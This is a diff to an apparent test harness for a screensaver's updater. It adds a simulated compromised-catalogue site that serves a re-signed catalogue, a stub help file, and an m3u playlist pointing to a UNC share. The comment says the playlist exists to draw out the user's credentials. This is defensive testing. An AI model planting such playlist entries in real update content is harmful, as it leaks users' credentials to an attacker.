@@ -23,6 +23,10 @@ from a copy of an installation folder, served by nginx on a loopback port.
               release    the installation folder as it is, Tarvel.scr included,
                          published now (later than every installed file's date)
               saver      release, with the next Tarvel.scr
+              content    components, with a piece of mp3 music the installation lacks,
+                         and a catalogue that also lists a help file and a playlist
+                         (naming a share on another host), signed again with the
+                         catalogue key, as whoever holds only that key would serve it
               impostor   release, with the program F (signed by us) published as NAME,
                          as whoever holds only the catalogue key would serve it
               slow       same, with a piece of music the installation lacks that
@@ -199,6 +203,39 @@ def tamper(site, key, publish_tool):
                    check=True)
 
 
+# What only the catalogue key vouches for: a guide newer than the installed one, and a
+# playlist whose entry sends the player (and the user's credentials) to a share.
+HOSTILE_HELP = ("1033", b"ITSF" + b"\0" * 60)
+HOSTILE_PLAYLIST = ("List.m3u", b"\\\\127.0.0.1\\share\\a.mp3\r\n")
+EXTRA_MUSIC = ("Rain.mp3", b"ID3" + bytes(range(256)) * 8)
+
+
+def add_hostile_content(site, key, publish_tool):
+    """Lists a help file and a playlist in the published catalogue, puts them on the
+    server and signs the catalogue again."""
+    update = os.path.join(site, "Tarvel3", "Update")
+    code, guide = HOSTILE_HELP
+    name, playlist = HOSTILE_PLAYLIST
+    for path, data in ((os.path.join(update, "Help", code, "Help.chm"), guide),
+                       (os.path.join(update, "Music", name), playlist)):
+        os.makedirs(os.path.dirname(path), exist_ok=True)
+        with open(path, "wb") as f:
+            f.write(data)
+    catalogue_path = os.path.join(site, "Tarvel3", "Update.ini")
+    with open(catalogue_path, "rb") as f:
+        catalogue = f.read().decode("ascii")
+    catalogue = catalogue.replace("[Music]\r\n", "[Music]\r\n%s=%d\r\n" % (name, len(playlist)), 1)
+    # Dated after every installed file, as an older catalogue listed help.
+    for section, data in ((code, guide), (name, playlist)):
+        catalogue += "\r\n[%s]\r\nModified=2030-01-01T00:00:00Z\r\nSHA256=%s\r\n" % (
+            section, hashlib.sha256(data).hexdigest())
+    catalogue += "[Help]\r\n%s=%d\r\n" % (code, len(guide))
+    with open(catalogue_path, "wb") as f:
+        f.write(catalogue.encode("ascii"))
+    subprocess.run([sys.executable, publish_tool, "--key", key, "--sign-file", catalogue_path],
+                   check=True)
+
+
 def forge(site):
     """Changes the catalogue after its signing, as a man in the middle would."""
     catalogue_path = os.path.join(site, "Tarvel3", "Update.ini")
@@ -246,7 +283,11 @@ def publish(folder, kind, dist, next_dir, key, publish_tool, serial=None, progra
             if not program or not as_name or os.path.basename(as_name) != as_name:
                 raise RuntimeError("impostor needs --program and a plain --as")
             shutil.copyfile(program, os.path.join(release, as_name))
-        if kind in ("components", "forged"):
+        if kind == "content":
+            music, data = EXTRA_MUSIC
+            with open(os.path.join(release, "Music", music), "wb") as f:
+                f.write(data)
+        if kind in ("components", "forged", "content"):
             name, text = EXTRA_LANGUAGE
             os.makedirs(os.path.join(release, "Language"), exist_ok=True)
             with open(os.path.join(release, "Language", name), "wb") as f:
@@ -269,6 +310,8 @@ def publish(folder, kind, dist, next_dir, key, publish_tool, serial=None, progra
         tamper(site, key, publish_tool)
     if kind == "forged":
         forge(site)
+    if kind == "content":
+        add_hostile_content(site, key, publish_tool)
 
 
 def main(argv):
@@ -297,7 +340,7 @@ def main(argv):
             stop(args.folder, int(args.arg) if args.arg else None)
         else:
             if args.arg not in ("same", "components", "tarvel", "updater", "tampered", "forged",
-                                "release", "saver", "impostor", "slow", "expired", "expired-stamped"):
+                                "release", "saver", "impostor", "content", "slow", "expired", "expired-stamped"):
                 parser.error("unknown kind of site: %s" % args.arg)
             publish(args.folder, args.arg, args.dist, args.next, args.key, args.publish, args.serial,
                     args.program, args.as_name)
